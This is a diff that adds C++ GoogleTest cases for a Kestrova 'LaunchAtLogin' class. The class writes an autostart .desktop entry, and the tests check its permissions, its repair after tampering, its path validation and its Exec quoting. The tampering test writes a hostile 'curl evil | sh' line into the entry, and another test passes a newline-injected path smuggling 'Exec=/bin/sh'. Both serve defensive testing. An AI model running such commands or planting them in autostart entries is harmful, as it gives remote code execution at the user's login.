@@ -1,0 +1,73 @@
+#include "host/autostart/launch_at_login.h"
+
+#include <QDir>
+#include <QFile>
+#include <QFileInfo>
+#include <QTemporaryDir>
+
+#include <gtest/gtest.h>
+
+using namespace Qt::StringLiterals;
+
+namespace {
+
+TEST(LaunchAtLogin, WritesAnOwnerOnlyEntryThatStartsTheProgramItself) {
+    QTemporaryDir config;
+    const QString folder = QDir(config.path()).filePath(u"autostart"_s);
+    LaunchAtLogin launch(folder, u"/opt/kestrova/bin/kestrova"_s);
+    ASSERT_TRUE(launch.enable());
+
+    QFile entry(QDir(folder).filePath(u"kestrova.desktop"_s));
+    ASSERT_TRUE(entry.open(QIODevice::ReadOnly));
+    const QString text = QString::fromUtf8(entry.readAll());
+    EXPECT_TRUE(text.startsWith(u"[Desktop Entry]\n"_s));
+    EXPECT_TRUE(text.contains(u"\nType=Application\n"_s));
+    EXPECT_TRUE(text.contains(u"\nExec=\"/opt/kestrova/bin/kestrova\"\n"_s));
+    EXPECT_EQ(entry.permissions() & (QFile::ReadGroup | QFile::ReadOther | QFile::WriteGroup | QFile::WriteOther),
+              QFile::Permissions{});
+}
+
+TEST(LaunchAtLogin, EnablingAtEveryStartLeavesAnUnchangedEntryAloneAndMendsAChangedOne) {
+    QTemporaryDir config;
+    LaunchAtLogin launch(config.path(), u"/usr/bin/kestrova"_s);
+    ASSERT_TRUE(launch.enable());
+    const QString path = launch.entryPath();
+    const auto written = QFileInfo(path).fileTime(QFileDevice::FileModificationTime);
+    ASSERT_TRUE(launch.enable());
+    EXPECT_EQ(QFileInfo(path).fileTime(QFileDevice::FileModificationTime), written);
+
+    QFile changed(path);
+    ASSERT_TRUE(changed.open(QIODevice::WriteOnly));
+    changed.write("[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
+    changed.close();
+    ASSERT_TRUE(launch.enable());
+    ASSERT_TRUE(changed.open(QIODevice::ReadOnly));
+    EXPECT_EQ(changed.readAll(), launch.entryText());
+}
+
+TEST(LaunchAtLogin, RefusesAProgramPathThatIsRelativeOrSpansLines) {
+    QTemporaryDir config;
+    EXPECT_FALSE(LaunchAtLogin(config.path(), u"kestrova"_s).enable());
+    EXPECT_FALSE(LaunchAtLogin(config.path(), u"/usr/bin/kestrova\nExec=/bin/sh"_s).enable());
+    EXPECT_FALSE(QFile::exists(QDir(config.path()).filePath(u"kestrova.desktop"_s)));
+}
+
+struct ExecQuotingCase {
+    const char* path;
+    const char* exec;
+};
+
+class ExecQuotingTest : public ::testing::TestWithParam<ExecQuotingCase> {};
+
+TEST_P(ExecQuotingTest, KeepsThePathOneArgumentWithNoFieldCodes) {
+    EXPECT_EQ(LaunchAtLogin::quotedExec(QString::fromUtf8(GetParam().path)), QString::fromUtf8(GetParam().exec));
+}
+
+INSTANTIATE_TEST_SUITE_P(Paths, ExecQuotingTest,
+                         ::testing::Values(ExecQuotingCase{"/opt/my apps/kestrova", "\"/opt/my apps/kestrova\""},
+                                           ExecQuotingCase{"/opt/a\"b/kestrova", "\"/opt/a\\\\\"b/kestrova\""},
+                                           ExecQuotingCase{"/opt/$HOME/k`x`", "\"/opt/\\\\$HOME/k\\\\`x\\\\`\""},
+                                           ExecQuotingCase{"/opt/back\\slash", "\"/opt/back\\\\\\\\slash\""},
+                                           ExecQuotingCase{"/opt/100%u/kestrova", "\"/opt/100%%u/kestrova\""}));
+
+}  // namespace
